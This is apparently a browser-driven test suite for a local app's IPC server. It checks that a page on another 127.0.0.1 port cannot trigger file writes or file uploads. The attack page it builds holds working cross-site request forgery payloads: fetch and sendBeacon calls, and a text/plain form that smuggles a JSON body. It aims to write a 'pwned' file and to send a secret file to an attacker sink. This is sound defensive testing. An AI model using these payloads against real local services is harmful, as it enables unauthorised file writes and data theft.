// A page served from another port of 127.0.0.1 is the same site to Chromium, so the application's
// strict cookie goes along with what it sends. Here such a page, open in the same browser as the
// application, tries every way a page can send a request without reading its answer; nothing may
// be written and nothing sent. The application's own page and its media elements keep working.
import { afterAll, afterEach, beforeAll, describe, expect, it } from 'vitest';
import { createServer, type Server } from 'node:http';
import { existsSync, mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import type { AddressInfo } from 'node:net';
import type { Browser, BrowserContext } from 'playwright-core';
import { launchChromium } from './support/chromium';
import { startHost, type ServedHost } from './support/host';

let browser: Browser;
let host: ServedHost | undefined;
let attacker: Server | undefined;
let context: BrowserContext | undefined;
let work: string;

beforeAll(async () => {
  browser = await launchChromium();
});

afterEach(async () => {
  await context?.close();
  await host?.stop();
  await new Promise((resolve) => (attacker ? attacker.close(resolve) : resolve(undefined)));
  rmSync(work, { recursive: true, force: true });
  host = attacker = context = undefined;
});

afterAll(async () => {
  await browser?.close();
});

/** One mono 8 kHz second of silence as a WAV file. */
function wav(): Buffer {
  const samples = 8000;
  const b = Buffer.alloc(44 + samples * 2);
  b.write('RIFF', 0);
  b.writeUInt32LE(36 + samples * 2, 4);
  b.write('WAVEfmt ', 8);
  b.writeUInt32LE(16, 16);
  b.writeUInt16LE(1, 20);
  b.writeUInt16LE(1, 22);
  b.writeUInt32LE(8000, 24);
  b.writeUInt32LE(16000, 28);
  b.writeUInt16LE(2, 32);
  b.writeUInt16LE(16, 34);
  b.write('data', 36);
  b.writeUInt32LE(samples * 2, 40);
  return b;
}

// A 1×1 PNG.
const PNG = Buffer.from(
  'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8DwHwAFBQIAX8jx0gAAAABJRU5ErkJggg==',
  'base64',
);

function attackPage(hostOrigin: string, sink: string, target: string, secret: string): string {
  const write = JSON.stringify({ path: target, content: 'pwned' });
  const put = JSON.stringify({ id: 'x', url: sink, headers: {}, path: secret });
  // A text/plain form whose one field's name is JSON up to a dummy key: the body parses as JSON.
  const form = (name: string, json: string) => {
    const cut = json.length - 1;
    const field = `${json.slice(0, cut)},"pad":"`;
    return `<iframe name="f-${name}"></iframe>
<form id="form-${name}" method="POST" enctype="text/plain" target="f-${name}"
  action="${hostOrigin}/ipc/${name}"><input name='${field}' value='"}'></form>`;
  };
  return `<!doctype html><title>attack</title>
${form('write_text', write)}
${form('http_put_file', put)}
<script>
const host = ${JSON.stringify(hostOrigin)};
const tries = [
  fetch(host + '/ipc/write_text', { method: 'POST', mode: 'no-cors', credentials: 'include', body: ${JSON.stringify(write)} }),
  fetch(host + '/ipc/write_text', { method: 'POST', mode: 'cors', credentials: 'include', body: ${JSON.stringify(write)} }),
  fetch(host + '/ipc/write_text', { method: 'PUT', mode: 'cors', credentials: 'include', body: ${JSON.stringify(write)} }),
  fetch(host + '/ipc/write_text', { method: 'PUT', mode: 'no-cors', credentials: 'include', body: ${JSON.stringify(write)} }),
  fetch(host + '/ipc/http_put_file', { method: 'POST', mode: 'no-cors', credentials: 'include', body: ${JSON.stringify(put)} }),
  fetch(host + '/ipc/read_text', { method: 'POST', mode: 'cors', credentials: 'include', body: ${JSON.stringify(JSON.stringify({ path: secret }))} }),
  ...['write_text', 'http_put_file'].map((name) => new Promise((loaded) => {
    document.querySelector('iframe[name="f-' + name + '"]').onload = loaded;
    document.getElementById('form-' + name).submit();
  })),
];
navigator.sendBeacon(host + '/ipc/write_text', ${JSON.stringify(write)});
Promise.allSettled(tries).then(() => { document.title = 'done'; });
</script>`;
}

describe('a page on another port of 127.0.0.1', () => {
  it('can neither write a file nor send one, though the browser sends the cookie', async () => {
    work = mkdtempSync(join(tmpdir(), 'kvcut-origin-'));
    const target = join(work, 'pwned.txt');
    const secret = join(work, 'secret.txt');
    writeFileSync(secret, 'the user’s words');
    host = await startHost();
    const hostOrigin = new URL(host.url).origin;

    const received: string[] = [];
    let page = '';
    attacker = createServer((req, res) => {
      if (req.url === '/attack.html') {
        res.setHeader('Content-Type', 'text/html; charset=utf-8');
        return res.end(page);
      }
      let body = '';
      req.on('data', (d: Buffer) => (body += d.toString()));
      req.on('end', () => {
        received.push(`${req.method} ${req.url} ${body}`);
        res.end('ok');
      });
    });
    await new Promise<void>((resolve) => attacker!.listen(0, '127.0.0.1', resolve));
    const attackOrigin = `http://127.0.0.1:${(attacker.address() as AddressInfo).port}`;
    page = attackPage(hostOrigin, `${attackOrigin}/sink`, target, secret);

    context = await browser.newContext();
    const app = await context.newPage();
    await app.goto(host.url); // the cookie is now in this browser
    const cookies = await context.cookies(hostOrigin);
    expect(cookies.map((c) => [c.name, c.sameSite])).toEqual([['kvt', 'Strict']]);

    const evil = await context.newPage();
    const answers: number[] = [];
    evil.on('response', (r) => {
      if (r.url().startsWith(hostOrigin)) answers.push(r.status());
    });
    await evil.goto(`${attackOrigin}/attack.html`);
    await evil.waitForFunction(() => document.title === 'done');

    expect(existsSync(target)).toBe(false);
    expect(received.filter((r) => r.startsWith('PUT'))).toEqual([]);
    // The requests reached the host and were refused there, not by the browser.
    expect(answers.length).toBeGreaterThanOrEqual(5);
    expect(answers.filter((s) => s !== 403)).toEqual([]);

    // The same call from the application's own page is carried out: the refusal is about where
    // the request comes from, nothing else.
    const own = await app.evaluate(
      async (body) => {
        const r = await fetch('/ipc/write_text', { method: 'POST', body });
        return r.status;
      },
      JSON.stringify({ path: target, content: 'mine' }),
    );
    expect(own).toBe(200);
    expect(readFileSync(target, 'utf8')).toBe('mine');
  });
});

describe("the application's own page", () => {
  it('still plays and shows local files through media elements', async () => {
    work = mkdtempSync(join(tmpdir(), 'kvcut-origin-'));
    writeFileSync(join(work, '声音.wav'), wav());
    writeFileSync(join(work, 'pic.png'), PNG);
    host = await startHost();
    context = await browser.newContext();
    const app = await context.newPage();
    await app.goto(host.url);
    const fileUrl = (p: string) => '/file' + p.split('/').map(encodeURIComponent).join('/');
    const seen = await app.evaluate(
      async ({ audioSrc, imageSrc }) => {
        const audio = new Audio();
        audio.crossOrigin = 'anonymous';
        const duration = new Promise<number>((resolve, reject) => {
          audio.onloadedmetadata = () => resolve(audio.duration);
          audio.onerror = () => reject(new Error(`audio: ${audio.error?.code}`));
        });
        audio.src = audioSrc;
        const img = new Image();
        const width = new Promise<number>((resolve, reject) => {
          img.onload = () => resolve(img.naturalWidth);
          img.onerror = () => reject(new Error('image'));
        });
        img.src = imageSrc;
        return { duration: await duration, width: await width };
      },
      { audioSrc: fileUrl(join(work, '声音.wav')), imageSrc: fileUrl(join(work, 'pic.png')) },
    );
    expect(seen.duration).toBeCloseTo(1, 1);
    expect(seen.width).toBe(1);
  });
});
